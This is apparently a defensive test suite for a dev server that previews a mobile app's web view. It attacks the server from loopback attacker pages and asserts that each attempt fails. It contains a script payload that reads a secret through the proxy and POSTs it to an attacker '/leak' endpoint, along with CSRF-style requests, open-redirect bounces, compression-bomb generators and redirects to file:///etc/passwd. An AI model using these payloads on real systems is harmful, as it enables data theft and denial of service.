// The preview as a page elsewhere in the developer's browser would attack it while it runs. The
// attacker's pages come from other loopback addresses: 127.0.0.2 (another site than the preview)
// and 127.0.0.1 on another port (the same site, another origin). They open every page of the dev
// server with what the preview's code could take from its address (a script to run, an address to
// load), send the endpoints that act for the shell every kind of request a page can send without
// running script on the preview's origin, and bounce requests through an open redirect of the
// developer's own page. Every case is judged by what reached loopback services that only an
// attack that worked could reach: a hit on the attacker's server from the preview's origin, a
// read of a secret service, a relay host that starts serving an origin. Also the relay's bounds:
// a compression bomb as a frame document, and the shell's own request redirected to a file.
import assert from 'node:assert/strict';
import { spawn } from 'node:child_process';
import { randomUUID } from 'node:crypto';
import { existsSync, rmSync } from 'node:fs';
import { createServer } from 'node:http';
import { connect } from 'node:net';
import { after, before, describe, test } from 'node:test';
import zlib from 'node:zlib';
import { root, settingsModulePath } from '../preview/settings.mjs';
import { relayHostFor } from '../src/lib/relayOrigins.mjs';
import {
  appFrame,
  closePreviewOn,
  deviceLog,
  freePort,
  listen,
  pageFrame,
  rawRequest,
  restartApp,
  startPreviewOn,
} from './harness.mjs';

const SECRET = `secret-${randomUUID()}`;
/** The developer's page: it keeps every text the shell sends it. */
const OWN_PAGE = `<!doctype html><title>Own page</title><script>
window.__got = [];
document.addEventListener('message', function (e) { window.__got.push(String(e.data)); });
</script><p>own page</p>`;
const MiB = 1024 * 1024;
/** The longest frame document the relay reads, as the app's own HTTP client bounds a body. */
const DOCUMENT_BOUND = 20 * MiB;

let preview;
/** The attacker's servers: another site, and the preview's site on another port. */
let crossSite;
let sameSite;
/** What reached the attacker: every request but its own pages, with its case and body. */
const hits = [];
/** Pages the attacker serves, by name. */
const attackPages = new Map();
let secret;
let secretHost;
const secretSeen = [];
/** The developer's own page (PREVIEW_PAGE_URL), with an open redirect and large documents. */
let own;
let ownBase;
/** Every loopback server of the test's, to close at the end. */
const servers = [];
const bodies = {};

const wait = ms => new Promise(ok => setTimeout(ok, ms));

function readBody(req) {
  return new Promise(ok => {
    let body = '';
    req.setEncoding('utf8');
    req.on('data', c => (body += c));
    req.on('end', () => ok(body));
    req.on('error', () => ok(body));
  });
}

async function attacker(req, res) {
  const url = new URL(req.url, 'http://attacker.invalid');
  if (url.pathname === '/page') {
    const page = attackPages.get(url.searchParams.get('name'));
    res.writeHead(page ? 200 : 404, {
      'content-type': 'text/html; charset=utf-8',
    });
    return res.end(page ?? 'no such page');
  }
  if (url.pathname === '/favicon.ico') return res.writeHead(404).end();
  hits.push({
    path: url.pathname,
    case: url.searchParams.get('case'),
    origin: req.headers.origin ?? null,
    body: await readBody(req),
  });
  res.writeHead(204, { 'access-control-allow-origin': '*' });
  res.end();
}

/** A page of the attacker's, served from `site`, at its address. */
function attackPage(site, html) {
  const name = randomUUID();
  attackPages.set(name, `<!doctype html><title>attack</title>${html}`);
  return `${site}/page?name=${name}`;
}

/** A page that navigates its tab to `address` at once, no click needed. */
const navigatesTo = (site, address) =>
  attackPage(
    site,
    `<script>location.replace(${JSON.stringify(address)});</script>`,
  );

/** A fresh loopback service of its own origin: the relay has never heard of it. */
async function target() {
  const seen = [];
  const server = createServer((req, res) => {
    seen.push(req.url);
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
    res.end('<!doctype html><title>target</title><p>target page</p>');
  });
  const base = `http://127.0.0.1:${await listen(server)}`;
  servers.push(server);
  return { base, seen };
}

/** A raw request to the dev server (Host names a relay host when given one). */
const raw = (path, headers = {}, port = preview.port) =>
  rawRequest(port, path, headers);

/** What a relay host of `base` answers: 403 while the preview does not show it. */
const relayStatus = async base =>
  (await raw('/', { host: `${relayHostFor(base)}:${preview.port}` })).status;

/** The script an attacker would have the stand-in run on the preview's origin. */
const stealing = (site, id) =>
  `fetch(${JSON.stringify(`${site}/ran?case=${id}`)}, { mode: 'no-cors' });` +
  `fetch('/__preview_proxy/http/${secretHost}/secret?case=${id}', { headers: { 'x-preview-shell': '1' } })` +
  `.then(function (r) { return r.text(); })` +
  `.then(function (t) { fetch(${JSON.stringify(
    `${site}/leak?case=${id}`,
  )}, { method: 'POST', mode: 'no-cors', body: t }); });`;

/** Gzip, deflate or brotli of `size` zero bytes, made as a stream (the input never in memory). */
function bomb(encoding, size) {
  const make = {
    gzip: () => zlib.createGzip({ level: 9 }),
    deflate: () => zlib.createDeflate({ level: 9 }),
    br: () =>
      zlib.createBrotliCompress({
        params: { [zlib.constants.BROTLI_PARAM_QUALITY]: 5 },
      }),
  }[encoding];
  return new Promise((ok, fail) => {
    const z = make();
    const out = [];
    z.on('data', c => out.push(c));
    z.on('end', () => ok(Buffer.concat(out)));
    z.on('error', fail);
    const zeros = Buffer.alloc(MiB);
    let written = 0;
    const write = () => {
      while (written < size) {
        written += MiB;
        if (!z.write(zeros)) return z.once('drain', write);
      }
      z.end();
    };
    write();
  });
}

before(async () => {
  const cross = createServer(attacker);
  crossSite = `http://127.0.0.2:${await listen(cross, '127.0.0.2')}`;
  const same = createServer(attacker);
  sameSite = `http://127.0.0.1:${await listen(same)}`;
  servers.push(cross, same);

  secret = createServer((req, res) => {
    secretSeen.push(req.url);
    res.writeHead(200, { 'content-type': 'text/plain' });
    res.end(SECRET);
  });
  secretHost = `127.0.0.1:${await listen(secret)}`;

  bodies.gzip = await bomb('gzip', 640 * MiB);
  bodies.deflate = await bomb('deflate', 64 * MiB);
  bodies.br = await bomb('br', 64 * MiB);
  own = createServer((req, res) => {
    const url = new URL(req.url, 'http://own.invalid');
    if (url.pathname === '/login') {
      // The open redirect a web app often has: back to wherever `next` says after signing in.
      res.writeHead(302, { location: url.searchParams.get('next') ?? '/' });
      return res.end();
    }
    const encoding = /^\/bomb\/(gzip|deflate|br)$/.exec(url.pathname)?.[1];
    if (encoding) {
      // Whatever the relay asked for: a server that means harm sends it all the same.
      res.writeHead(200, {
        'content-type': 'text/html; charset=utf-8',
        'content-encoding': encoding,
      });
      return res.end(bodies[encoding]);
    }
    if (url.pathname === '/large') {
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
      res.write('<!doctype html><title>large</title><p>');
      return res.end(Buffer.alloc(DOCUMENT_BOUND + MiB, 'a'));
    }
    if (url.pathname === '/to') {
      res.writeHead(302, { location: url.searchParams.get('where') });
      return res.end(`moved to ${url.searchParams.get('where')}`);
    }
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
    res.end(OWN_PAGE);
  });
  ownBase = `http://127.0.0.1:${await listen(own)}`;
  preview = await startPreviewOn(`${ownBase}/`);
});

after(async () => {
  await closePreviewOn(preview, [secret, own, ...servers]);
});

/** Opens each address in a fresh profile of its own, all at once, and waits for them to settle. */
async function openAll(addresses) {
  const pages = await Promise.all(addresses.map(() => preview.newPage()));
  await Promise.all(
    pages.map((page, i) =>
      page.goto(addresses[i]).then(
        () => page.waitForLoadState('load'),
        () => undefined,
      ),
    ),
  );
  // Long enough for a stand-in to register its worker, tell the relay and load its frame.
  await wait(4000);
  await Promise.all(pages.map(page => page.context().close()));
}

describe('no page of the dev server runs or loads what its address names', () => {
  test('each page, opened by a foreign page with a script or an address in its query or fragment, runs and loads nothing', async () => {
    const { base, port } = preview;
    const traceViewer = `${root}/node_modules/playwright-core/lib/vite/traceViewer/index.html`;
    assert.ok(existsSync(traceViewer), 'the package page is there to open');
    const cases = [];
    const add = (name, address, site = crossSite) =>
      cases.push({ name, address, site });
    for (const path of [
      '/',
      '/index.html',
      '/app.html',
      '/harness.html',
      '/crm',
    ]) {
      add(
        `${path}?before=`,
        id =>
          `${base}${path}?before=${encodeURIComponent(
            stealing(crossSite, id),
          )}`,
      );
      add(
        `${path}?uri=`,
        (_id, t) => `${base}${path}?uri=${encodeURIComponent(t)}`,
      );
    }
    add(
      '/harness.html#before=',
      id =>
        `${base}/harness.html#before=${encodeURIComponent(
          stealing(crossSite, id),
        )}`,
    );
    add(
      '/harness.html#uri=',
      (_id, t) => `${base}/harness.html#uri=${encodeURIComponent(t)}`,
    );
    add(
      '/harness.html?before= from the same site',
      id =>
        `${base}/harness.html?before=${encodeURIComponent(
          stealing(sameSite, id),
        )}`,
      sameSite,
    );
    // The dev server's pages under another loopback name: another origin, not the preview's.
    add(
      'x.localhost/harness.html?before=',
      id =>
        `http://x.localhost:${port}/harness.html?before=${encodeURIComponent(
          stealing(crossSite, id),
        )}`,
    );
    add(
      'x.localhost/harness.html?uri=',
      (_id, t) =>
        `http://x.localhost:${port}/harness.html?uri=${encodeURIComponent(t)}`,
    );
    // A page of a package under the dev server's root that loads what its query names.
    add(
      'a package’s page ?trace=',
      id =>
        `${base}/@fs${traceViewer}?trace=${encodeURIComponent(
          `${crossSite}/trace.zip?case=${id}`,
        )}`,
    );

    const opened = [];
    for (const [i, c] of cases.entries()) {
      c.id = `page-${i}`;
      c.target = await target();
      opened.push(navigatesTo(c.site, c.address(c.id, `${c.target.base}/`)));
    }
    secretSeen.length = 0;
    await openAll(opened);

    const worked = [];
    for (const c of cases) {
      const found = [];
      if (hits.some(h => h.case === c.id)) found.push('reached the attacker');
      if (hits.some(h => h.case === c.id && h.body.includes(SECRET)))
        found.push('leaked the secret');
      if (secretSeen.some(u => u.endsWith(`case=${c.id}`)))
        found.push('read the secret service');
      if (c.target.seen.length > 0) found.push('loaded the address');
      const status = await relayStatus(c.target.base);
      if (status !== 403) found.push(`relay host 403→${status}`);
      if (found.length > 0) worked.push(`${c.name}: ${found.join(', ')}`);
    }
    assert.deepEqual(worked, []);
  });
});

describe('the endpoints that act for the shell answer the shell only', () => {
  test('foreign no-cors fetches, beacons, forms, frames, navigations and preflighted requests read, show and open nothing', async () => {
    const { base, port } = preview;
    const proxied = id =>
      `${base}/__preview_proxy/http/${secretHost}/secret?case=${id}`;
    const shown = `${base}/__preview_shown`;
    const speech = `ws://127.0.0.1:${port}/paddlespeech/asr/streaming`;
    // Each request in the foreign page's script, by what it is and what it asks.
    const kinds = [
      [
        'path relay: no-cors fetch',
        id => `fetch(${q(proxied(id))}, { mode: 'no-cors' })`,
      ],
      [
        'path relay: fetch with the shell header',
        id =>
          `fetch(${q(proxied(id))}, { headers: { 'x-preview-shell': '1' } })`,
      ],
      [
        'path relay: no-cors POST',
        id =>
          `fetch(${q(
            proxied(id),
          )}, { method: 'POST', mode: 'no-cors', body: 'x' })`,
      ],
      [
        'path relay: beacon',
        id => `navigator.sendBeacon(${q(proxied(id))}, 'x')`,
      ],
      [
        'path relay: form POST',
        id => form(proxied(id), 'application/x-www-form-urlencoded', 'a', 'b'),
      ],
      ['path relay: frame', id => frame(proxied(id))],
      [
        'path relay: script',
        id =>
          `document.head.appendChild(Object.assign(document.createElement('script'), { src: ${q(
            proxied(id),
          )} }))`,
      ],
      [
        'shown: no-cors POST',
        (_id, t) =>
          `fetch(${q(shown)}, { method: 'POST', mode: 'no-cors', body: ${q(
            t,
          )} })`,
      ],
      [
        'shown: POST with the shell header',
        (_id, t) =>
          `fetch(${q(
            shown,
          )}, { method: 'POST', headers: { 'x-preview-shell': '1' }, body: ${q(
            t,
          )} })`,
      ],
      [
        'shown: beacon',
        (_id, t) => `navigator.sendBeacon(${q(shown)}, ${q(t)})`,
      ],
      ['shown: text form', (_id, t) => form(shown, 'text/plain', t, '')],
      [
        'shown: urlencoded form',
        (_id, t) => form(shown, 'application/x-www-form-urlencoded', t, ''),
      ],
      [
        'speech proxy: WebSocket',
        id =>
          `var ws = new WebSocket(${q(
            speech,
          )}); ws.onopen = function () { fetch(${q(
            `{site}/ran?case=${id}`,
          )}, { mode: 'no-cors' }); }`,
      ],
    ];
    const cases = [];
    for (const site of [crossSite, sameSite]) {
      for (const [name, script] of kinds) {
        cases.push({
          name: `${name} from ${
            site === crossSite ? 'another site' : 'the same site'
          }`,
          site,
          script,
          id: `ep-${cases.length}`,
          target: await target(),
        });
      }
    }
    const sessions = preview.speech.sessions.length;
    secretSeen.length = 0;
    const pages = [];
    for (const site of [crossSite, sameSite]) {
      const mine = cases.filter(c => c.site === site);
      pages.push(
        attackPage(
          site,
          `<body><script>${mine
            .map(
              c =>
                `try { ${c
                  .script(c.id, `${c.target.base}/`)
                  .replaceAll('{site}', site)}; } catch (e) {}`,
            )
            .join('\n')}</script></body>`,
        ),
      );
      // A navigation of the tab itself, and one of a window it opens, to the path relay.
      const nav = {
        name: `path relay: navigation from ${
          site === crossSite ? 'another site' : 'the same site'
        }`,
        site,
        id: `ep-${cases.length}`,
        target: await target(),
      };
      cases.push(nav);
      pages.push(navigatesTo(site, proxied(nav.id)));
    }
    await openAll(pages);

    const worked = [];
    for (const c of cases) {
      const found = [];
      if (secretSeen.some(u => u.endsWith(`case=${c.id}`)))
        found.push('read the secret service');
      if (hits.some(h => h.case === c.id)) found.push('opened');
      const status = await relayStatus(c.target.base);
      if (status !== 403) found.push(`relay host 403→${status}`);
      if (found.length > 0) worked.push(`${c.name}: ${found.join(', ')}`);
    }
    const accepted = preview.speech.sessions.length - sessions;
    if (accepted > 0) worked.push(`speech sessions accepted: ${accepted}`);
    assert.deepEqual(worked, []);
  });

  test('the app itself still opens the speech proxy’s socket', async () => {
    const { app } = await openOwn();
    const opened = await app.evaluate(
      port =>
        new Promise(ok => {
          const ws = new WebSocket(
            `ws://127.0.0.1:${port}/paddlespeech/asr/streaming`,
          );
          ws.onopen = () => {
            ws.close();
            ok('open');
          };
          ws.onerror = () => ok('refused');
        }),
      preview.port,
    );
    assert.equal(opened, 'open');
  });
});

const q = JSON.stringify;

/** A form that posts itself into a frame of the page at once. */
const form = (action, enctype, name, value) =>
  `(function () { var f = document.createElement('form'); f.method = 'POST'; f.action = ${q(
    action,
  )}; f.enctype = ${q(enctype)};` +
  ` var i = document.createElement('input'); i.name = ${q(name)}; i.value = ${q(
    value,
  )}; f.appendChild(i);` +
  ` var t = document.createElement('iframe'); t.name = 'f' + Math.random(); document.body.appendChild(t); f.target = t.name;` +
  ` document.body.appendChild(f); f.submit(); })()`;

const frame = src =>
  `document.body.appendChild(Object.assign(document.createElement('iframe'), { src: ${q(
    src,
  )} }))`;

/** A WebSocket handshake with `headers`, sent raw: the status line the dev server answers. */
function upgrade(path, headers) {
  return new Promise((resolve, reject) => {
    const socket = connect(preview.port, '127.0.0.1', () =>
      socket.write(
        [
          `GET ${path} HTTP/1.1`,
          `Host: ${headers.host ?? `127.0.0.1:${preview.port}`}`,
          'Upgrade: websocket',
          'Connection: Upgrade',
          'Sec-WebSocket-Version: 13',
          'Sec-WebSocket-Key: dGhlIHNhbXBsZSBub25jZQ==',
          ...Object.entries(headers)
            .filter(([name]) => name !== 'host')
            .map(([name, value]) => `${name}: ${value}`),
          '',
          '',
        ].join('\r\n'),
      ),
    );
    let text = '';
    socket.on('data', d => {
      text += d;
      if (text.includes('\r\n')) {
        socket.destroy();
        resolve(text.slice(0, text.indexOf('\r\n')));
      }
    });
    socket.on('error', reject);
    setTimeout(() => {
      socket.destroy();
      resolve('no answer');
    }, 5000);
  });
}

describe('what the dev server serves, and to whom', () => {
  test('its own pages only as documents, nothing but the page console to another site, nothing at another name', async () => {
    const { port } = preview;
    const traceViewer = `/@fs${root}/node_modules/playwright-core/lib/vite/traceViewer/index.html`;
    // Fetch metadata as the browser writes it for each kind of request.
    const opened = site => ({
      'sec-fetch-mode': 'navigate',
      'sec-fetch-dest': 'document',
      'sec-fetch-site': site,
    });
    const framed = { ...opened('same-origin'), 'sec-fetch-dest': 'iframe' };
    const embedded = { ...opened('cross-site'), 'sec-fetch-dest': 'object' };
    const loaded = (site, dest = 'script') => ({
      'sec-fetch-mode': 'no-cors',
      'sec-fetch-dest': dest,
      'sec-fetch-site': site,
    });
    const cases = [
      [
        'the preview page, opened from another site',
        '/',
        opened('cross-site'),
        200,
      ],
      ['the preview page, typed', '/index.html', opened('none'), 200],
      ['the app’s frame', '/app.html', framed, 200],
      [
        'the stand-in’s test page, with a query',
        '/harness.html?before=x',
        opened('cross-site'),
        200,
      ],
      ['the demo page in the web view', '/sit/crm', framed, 200],
      ['a package’s page', traceViewer, opened('cross-site'), 404],
      ['a package’s page in a frame', traceViewer, framed, 404],
      ['a source file as a page', '/main.tsx', opened('cross-site'), 404],
      ['an SVG embedded by another site', '/favicon.svg', embedded, 404],
      [
        'a path the preview has no page at',
        '/orders?id=1',
        opened('cross-site'),
        404,
      ],
      [
        'a source file for another site’s script',
        '/main.tsx',
        loaded('cross-site'),
        403,
      ],
      [
        'a source file for a script of the same site',
        '/main.tsx',
        loaded('same-site'),
        403,
      ],
      [
        'a source file for the preview’s own script',
        '/main.tsx',
        loaded('same-origin'),
        200,
      ],
      [
        'the editor link from another site',
        '/__open-in-editor?file=package.json',
        loaded('cross-site', 'image'),
        403,
      ],
      [
        'the page console for another site',
        '/npm/eruda@3.0.1/eruda.js',
        loaded('cross-site'),
        200,
      ],
      [
        'the preview page at another name',
        '/',
        { host: `x.localhost:${port}` },
        403,
      ],
      [
        'a source file at another name',
        '/main.tsx',
        { host: `x.localhost:${port}` },
        403,
      ],
      [
        'the speech proxy, asked by HTTP',
        '/paddlespeech/asr/streaming',
        loaded('same-origin', 'empty'),
        403,
      ],
    ];
    const got = [];
    for (const [name, path, headers] of cases)
      got.push([name, (await raw(path, headers)).status]);
    assert.deepEqual(
      got,
      cases.map(([name, , , status]) => [name, status]),
    );
  });

  test('the speech proxy takes the app’s socket only, and no socket answers at another name', async () => {
    const { port } = preview;
    const own = `http://127.0.0.1:${port}`;
    const sockets = [
      [
        'the app’s dictation socket',
        '/paddlespeech/asr/streaming',
        { origin: own },
        101,
      ],
      [
        'the same from the preview’s other origin',
        '/paddlespeech/asr/streaming',
        { origin: `http://localhost:${port}` },
        101,
      ],
      [
        'a foreign page’s socket to the speech proxy',
        '/paddlespeech/asr/streaming',
        { origin: crossSite },
        403,
      ],
      [
        'a socket to the speech proxy from no page',
        '/paddlespeech/asr/streaming',
        {},
        403,
      ],
      [
        'a socket at another name',
        '/',
        {
          origin: `http://x.localhost:${port}`,
          host: `x.localhost:${port}`,
          // The hot-reload socket's.
          'sec-websocket-protocol': 'vite-hmr',
        },
        403,
      ],
    ];
    const answered = [];
    for (const [name, path, headers] of sockets)
      answered.push([name, await upgrade(path, headers)]);
    assert.deepEqual(
      answered.map(([name, line]) => [name, Number(line.split(' ')[1])]),
      sockets.map(([name, , , status]) => [name, status]),
    );
  });
});

describe('a redirect shows its target only on a load the stand-in announced', () => {
  test('a foreign request bounced through the developer’s open redirect leaves its target unshown; the shell’s own load shows it', async () => {
    const ownRelay = `http://${relayHostFor(ownBase)}:${preview.port}`;
    const bounce = t => `${ownRelay}/login?next=${encodeURIComponent(`${t}/`)}`;
    const kinds = [
      [
        'no-cors fetch',
        t =>
          `fetch(${q(bounce(t))}, { mode: 'no-cors', credentials: 'include' })`,
      ],
      ['frame', t => frame(bounce(t))],
      ['image', t => `new Image().src = ${q(bounce(t))}`],
      ['beacon', t => `navigator.sendBeacon(${q(bounce(t))}, 'x')`],
      ['form POST into a frame', t => form(bounce(t), 'text/plain', 'a', 'b')],
    ];
    const cases = [];
    const pages = [];
    for (const site of [crossSite, sameSite]) {
      const mine = [];
      for (const [name, script] of kinds) {
        mine.push({
          name: `${name} from ${
            site === crossSite ? 'another site' : 'the same site'
          }`,
          script,
          target: await target(),
        });
      }
      pages.push(
        attackPage(
          site,
          `<body><script>${mine
            .map(c => `try { ${c.script(c.target.base)}; } catch (e) {}`)
            .join('\n')}</script></body>`,
        ),
      );
      const nav = {
        name: `navigation from ${
          site === crossSite ? 'another site' : 'the same site'
        }`,
        target: await target(),
      };
      pages.push(navigatesTo(site, bounce(nav.target.base)));
      cases.push(...mine, nav);
    }
    // As a tool on the developer's machine might: no browser at all.
    const rawCase = {
      name: 'a request without a browser',
      target: await target(),
    };
    cases.push(rawCase);
    await raw(`/login?next=${encodeURIComponent(`${rawCase.target.base}/`)}`, {
      host: `${relayHostFor(ownBase)}:${preview.port}`,
    });
    await openAll(pages);
    const worked = [];
    for (const c of cases) {
      const status = await relayStatus(c.target.base);
      if (status !== 403) worked.push(`${c.name}: relay host 403→${status}`);
    }
    assert.deepEqual(worked, []);

    // The shell loads the same address: the target is the page it shows, on its relay host.
    const shownTarget = await target();
    const { page } = await openOwn();
    await page
      .getByTestId('page-address')
      .fill(
        `${ownBase}/login?next=${encodeURIComponent(`${shownTarget.base}/`)}`,
      );
    await page.getByTestId('page-open').click();
    await restartApp(page);
    await pageOn(
      page,
      `http://${relayHostFor(shownTarget.base)}:${preview.port}/`,
      () => document.title === 'target',
    );
    assert.equal(await relayStatus(shownTarget.base), 200);
  });
});

/** The preview open, consent given, with the developer's page loaded on its relay host. */
async function openOwn() {
  const page = await preview.newPage();
  await page.goto(`${preview.base}/`);
  const app = await appFrame(page);
  await app.getByText('同意', { exact: true }).click();
  const crm = await pageOn(
    page,
    `http://${relayHostFor(ownBase)}:${preview.port}/`,
    () =>
      Array.isArray(window.__got) &&
      typeof window.ReactNativeWebView === 'object',
  );
  return { page, app, crm };
}

/** The web view's frame once it is at `prefix` and `check` holds in it. */
async function pageOn(page, prefix, check) {
  for (const t0 = Date.now(); Date.now() - t0 < 15_000; ) {
    const frame = await pageFrame(page).catch(() => null);
    if (
      frame?.url().startsWith(prefix) &&
      (await frame.evaluate(check).catch(() => false))
    )
      return frame;
    await wait(100);
  }
  throw new Error(`the web view did not come to ${prefix}`);
}

describe('the relay’s bounds', () => {
  test('nativeFetch of an address that redirects to another scheme gets the redirect itself, as on the phone', async () => {
    // OkHttp follows redirects to web addresses only; any other it hands back as the answer.
    const { crm } = await openOwn();
    const schemes = [
      'file:///etc/passwd',
      'data:text/plain,hello',
      'ftp://127.0.0.1/x',
    ];
    await crm.evaluate(
      ([base, wheres]) =>
        wheres.forEach((where, i) =>
          window.ReactNativeWebView.postMessage(
            `mqRnMsg::${JSON.stringify({
              method: 'nativeFetch',
              callbackId: `to-${i}`,
              data: { url: `${base}/to?where=${encodeURIComponent(where)}` },
            })}`,
          ),
        ),
      [ownBase, schemes],
    );
    const answers = async () =>
      (await crm.evaluate(() => window.__got))
        .map(text => JSON.parse(text.slice('mqRnMsg::'.length)))
        .filter(m => String(m.callbackId).startsWith('to-'));
    for (
      const t0 = Date.now();
      (await answers()).length < schemes.length;
      await wait(100)
    ) {
      assert.ok(Date.now() - t0 < 10_000, 'no answer');
    }
    const got = (await answers()).sort((a, b) =>
      a.callbackId < b.callbackId ? -1 : 1,
    );
    assert.deepEqual(
      got,
      schemes.map((where, i) => ({
        callbackId: `to-${i}`,
        data: `moved to ${where}`,
      })),
    );
  });

  test('a frame document past 20 MiB, inflated or not, is an error page, and the dev server stays up', async () => {
    const { page } = await openOwn();
    for (const path of ['/bomb/gzip', '/bomb/deflate', '/bomb/br', '/large']) {
      await page.getByTestId('page-address').fill(`${ownBase}${path}`);
      await page.getByTestId('page-open').click();
      await restartApp(page);
      for (const t0 = Date.now(); Date.now() - t0 < 20_000; await wait(100)) {
        if (
          (await deviceLog(page)).some(
            l => l.startsWith('web view: load failed') && l.endsWith(path),
          )
        )
          break;
      }
      assert.ok(
        (await deviceLog(page)).includes(
          `web view: load failed: -1 net::ERR_FAILED, ${ownBase}${path}`,
        ),
        `${path}: ${(await deviceLog(page)).join('\n')}`,
      );
      await (await appFrame(page)).getByTestId('NetworkError').waitFor();
    }
    assert.equal((await raw('/')).status, 200);
    assert.equal(
      (await raw('/', { host: `${relayHostFor(ownBase)}:${preview.port}` }))
        .body,
      OWN_PAGE,
    );
  });
});

describe('under npm run preview', () => {
  test('the demo server’s switch takes the device panel’s request and no foreign one', async () => {
    const port = await freePort();
    const base = `http://127.0.0.1:${port}`;
    const child = spawn(process.execPath, ['scripts/preview.mjs'], {
      cwd: root,
      env: {
        ...process.env,
        PREVIEW_PORT: String(port),
        PREVIEW_CRM_PORT: '',
        PREVIEW_SPEECH_PORT: '',
        PREVIEW_MAP_PORT: '',
        PREVIEW_PAGE_URL: '',
      },
      stdio: ['ignore', 'pipe', 'pipe'],
    });
    let said = '';
    child.stdout.on('data', d => (said += d));
    child.stderr.on('data', d => (said += d));
    const exited = new Promise(ok => child.once('exit', ok));
    const crmStatus = async () => (await raw('/crm', {}, port)).status;
    try {
      for (
        const t0 = Date.now();
        !said.includes('web preview:');
        await wait(100)
      ) {
        assert.ok(Date.now() - t0 < 60_000 && child.exitCode === null, said);
      }
      const down = `${base}/__preview/crm-server`;
      const kinds = [
        `fetch(${q(down)}, { method: 'POST', mode: 'no-cors', body: 'down' })`,
        `fetch(${q(
          down,
        )}, { method: 'POST', headers: { 'x-preview-shell': '1' }, body: 'down' })`,
        `navigator.sendBeacon(${q(down)}, 'down')`,
        form(down, 'text/plain', 'down', ''),
      ];
      // The test's browser, in a profile of its own (as any other page the developer opens).
      const browser = await preview.browser.newContext();
      try {
        for (const site of [crossSite, sameSite]) {
          const page = await browser.newPage();
          await page.goto(
            attackPage(
              site,
              `<body><script>${kinds
                .map(k => `try { ${k}; } catch (e) {}`)
                .join('\n')}</script></body>`,
            ),
          );
          await wait(1500);
          await page.close();
        }
        assert.equal(await crmStatus(), 200, 'the demo server is still up');
        assert.ok(!said.includes('is down'), said);

        // The device panel's own switch.
        const page = await browser.newPage();
        await page.goto(`${base}/`);
        const button = page.getByTestId('sim-crm-server');
        await button.click();
        for (
          const t0 = Date.now();
          (await crmStatus()) !== 502;
          await wait(100)
        ) {
          assert.ok(Date.now() - t0 < 10_000, said);
        }
        await button.click();
        for (
          const t0 = Date.now();
          (await crmStatus()) !== 200;
          await wait(100)
        ) {
          assert.ok(Date.now() - t0 < 10_000, said);
        }
      } finally {
        await browser.close();
      }
    } finally {
      child.kill('SIGTERM');
      await exited;
      rmSync(settingsModulePath(port), { force: true });
    }
  });
});
